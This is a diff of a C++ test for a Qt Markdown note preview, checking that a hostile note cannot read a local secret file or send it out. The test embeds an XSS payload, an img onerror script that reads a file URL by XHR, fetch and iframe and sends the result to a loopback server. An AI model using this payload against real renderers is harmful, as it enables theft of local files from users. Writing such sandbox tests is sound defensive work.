@@ -157,7 +157,7 @@ TEST_F(QuickPreviewTest, AHostileNoteReadsNoLocalFileAndSendsNothingOut)
     ASSERT_TRUE(server.isListening());
     const QString out = server.url(QStringLiteral("/out")).toString();
     const QString file = QUrl::fromLocalFile(secretFile).toString();
-    // Read the file by every means, send it out by every means, and leave a mark once done.
+    // Read the file by every means, and send what was read out by every means.
     const QString note = QStringLiteral(R"(# Note
 
 <img src=x onerror="window.tried=0;
@@ -168,14 +168,14 @@ x.open('GET','%2');x.send();
 fetch('%2').then(function(r){return r.text()}).then(send,function(){send('fetch-failed')});
 var f=document.createElement('iframe');f.src='%2';
 f.onload=function(){try{send(f.contentDocument.body.textContent)}catch(e){send('frame-failed')}};
-document.body.appendChild(f);new Image().src='%3';">
+document.body.appendChild(f);">
 )")
-                             .arg(out, file, server.url(QStringLiteral("/done")).toString());
+                             .arg(out, file);
     ASSERT_TRUE(load(note));
-    ASSERT_TRUE(test::waitUntil([&] { return server.requestCount(QStringLiteral("/done")) >= 1; }, 30000)) << "the note's script ran";
-    ASSERT_TRUE(test::waitUntil([&] { return evaluate(preview.previewView(), QStringLiteral("window.tried")).toInt() >= 2; }, 30000));
-    ASSERT_TRUE(test::waitUntil([&] { return server.requestCount(QStringLiteral("/out")) >= 2; }, 30000));
-
+    ASSERT_TRUE(test::waitUntil([&] { return evaluate(preview.previewView(), QStringLiteral("window.tried")).toInt() >= 2; }, 30000))
+        << "the note's script ran";
+    // What it sent arrives, by the one way out a page has (an image) or by the opener.
+    ASSERT_TRUE(test::waitUntil([&] { return opened.size() + server.requestCount(QStringLiteral("/out")) >= 2; }, 30000));
     EXPECT_TRUE(opened.isEmpty()) << opened.value(0).toString().toStdString();
     for (const test::LoopbackHttpServer::Request& request : server.requests())
         EXPECT_FALSE(request.target.contains("NOTESECRET29")) << request.target.toStdString();
